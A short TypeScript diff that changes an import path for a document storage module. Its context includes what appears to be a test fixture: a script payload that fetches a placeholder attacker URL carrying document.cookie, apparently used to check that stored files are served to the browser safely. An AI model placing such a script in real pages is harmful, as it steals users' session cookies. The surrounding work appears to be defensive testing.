@@ -5,7 +5,7 @@ import { createBrowserDocumentViewer } from '../platform/browser_document_viewer
 import type { DocumentRepository } from '../repositories/document_repository';
 import { AppLogger } from '../utils/app_logger';
 import { DocumentArchive } from './document_archive';
-import { DocumentStorage } from './document_storage';
+import { DocumentStorage } from './files/document_storage';
 
 /** Every file holds a script: what decides is how the browser is handed it, never what the row says. */
 const SCRIPT = new TextEncoder().encode('<script>fetch("https://evil.example/?" + document.cookie)</script>');
